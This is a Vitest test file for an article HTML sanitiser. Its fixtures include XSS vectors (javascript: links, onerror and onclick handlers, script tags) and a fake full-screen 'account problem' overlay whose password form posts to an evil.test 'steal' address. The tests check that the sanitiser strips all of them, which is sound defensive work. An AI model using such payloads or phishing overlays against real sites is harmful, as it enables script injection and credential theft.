// @vitest-environment jsdom
// jsdom parses as a browser does; under happy-dom script elements slip through the sanitiser.
import { describe, expect, it } from 'vitest';
import { sanitizeArticleHtml } from './article_html';

describe('sanitizeArticleHtml', () => {
  // Each dangerous piece sits next to harmless content, so the test shows that removal is
  // selective: the image, the div and the bold text outlive their handlers.
  it('keeps the text and markup of an article and strips everything that could run', () => {
    const html =
      '<p>请先阅读<a href="javascript:window.x=1">说明</a>和<a href="https://example.test/a">网页</a>。</p>' +
      '<img src="x" onerror="window.x=1" alt="图"><script>window.x=1</script>' +
      '<div onclick="window.x=1" style="color:red"><strong>加粗</strong></div><iframe src="https://example.test"></iframe>';
    // The result is parsed again and checked as elements, so the test does not depend on how the
    // sanitiser spells its output.
    const out = new DOMParser().parseFromString(sanitizeArticleHtml(html), 'text/html').body;
    expect(out.querySelectorAll('script, iframe')).toHaveLength(0);
    expect(out.querySelector('img')?.getAttribute('onerror')).toBeNull();
    expect(out.querySelector('div')?.getAttribute('onclick')).toBeNull();
    const links = [...out.querySelectorAll('a')];
    // The link with the script address stays as an element but loses its href, hence the null; the
    // web link keeps its address.
    expect(links.map((a) => a.getAttribute('href'))).toEqual([null, 'https://example.test/a']);
    // Only the second link is checked, as the hook sets target and rel just on anchors that still
    // have an href.
    expect(links[1]!.getAttribute('target')).toBe('_blank');
    expect(links[1]!.getAttribute('rel')).toBe('noopener noreferrer');
    // The script's source is gone together with its tag; otherwise it would show up in this text.
    expect(out.textContent).toBe('请先阅读说明和网页。加粗');
  });
});

describe('sanitizeArticleHtml against an article that would lay itself over the app', () => {
  const hostile =
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" id="app">' +
    '<h3>账户异常</h3><ul><li>第一步</li><li>第二步</li></ul>' +
    '<form action="https://evil.test/steal"><label>密码<input type="password" placeholder="请输入登录密码"></label>' +
    '<textarea>备注</textarea><select><option>甲</option></select><button type="submit">确定</button></form>' +
    '<p><a href="https://example.test/help">帮助</a><img src="http://127.0.0.1:8098/uploads/a.png" alt="示意图"></p>' +
    '<span contenteditable="true">改我</span><dialog open>弹窗</dialog></div>';
  // Sanitised once while the suite is collected; both cases below only read the result.
  const out = new DOMParser().parseFromString(sanitizeArticleHtml(hostile), 'text/html').body;

  it('keeps no style, no class or id, and no form control', () => {
    expect(out.querySelectorAll('[style], [class], [id], [contenteditable]')).toHaveLength(0);
    expect(out.querySelectorAll('form, input, button, textarea, select, option, label, dialog')).toHaveLength(0);
    // The placeholder disappears with its input. Plain text inside a removed tag, such as the
    // label's, is kept by DOMPurify, so the check looks for the placeholder wording alone.
    expect(out.innerHTML).not.toContain('请输入登录密码');
  });

  // The kept elements sit inside the div and next to the form that are stripped, so cleaning the
  // wrapper must not take its children along.
  it('still shows the text, the list, the link and the picture', () => {
    expect(out.querySelector('h3')?.textContent).toBe('账户异常');
    expect([...out.querySelectorAll('li')].map((li) => li.textContent)).toEqual(['第一步', '第二步']);
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.test/help');
    expect(out.querySelector('img')?.getAttribute('src')).toBe('http://127.0.0.1:8098/uploads/a.png');
    expect(out.textContent).toContain('帮助');
  });
});

describe('sanitizeArticleHtml against an article sized to fill the screen', () => {
  const huge =
    '<p tabindex="0" data-track="open">说明</p><img src="a.png" width="3000" height="3000" tabindex="-1" data-id="7" alt="大图">' +
    '<svg width="3000" height="3000" viewBox="0 0 30 30" data-x="1"><rect width="30" height="20" fill="#1989fa"></rect></svg>' +
    '<table width="3000" height="900"><tbody><tr><td width="2000" data-cell="1">甲</td><th height="800">乙</th></tr></tbody></table>' +
    '<video width="3000" height="2000"></video><canvas width="3000" height="3000"></canvas>';
  const out = new DOMParser().parseFromString(sanitizeArticleHtml(huge), 'text/html').body;

  it('keeps no size, focus order or data attribute of its own', () => {
    for (const el of out.querySelectorAll('*')) {
      const names = el.getAttributeNames();
      expect(names.filter((n) => n === 'tabindex' || n.startsWith('data-')), el.tagName).toEqual([]);
      if (el.tagName !== 'rect') expect(names.filter((n) => n === 'width' || n === 'height'), el.tagName).toEqual([]);
    }
  });

  it('keeps the drawing whole: its view box and its shapes\' geometry', () => {
    expect(out.querySelector('svg')?.getAttribute('viewBox')).toBe('0 0 30 30');
    expect(['width', 'height'].map((n) => out.querySelector('rect')?.getAttribute(n))).toEqual(['30', '20']);
    expect(out.querySelector('img')?.getAttribute('src')).toBe('a.png');
    expect(out.textContent).toBe('说明甲乙');
  });
});
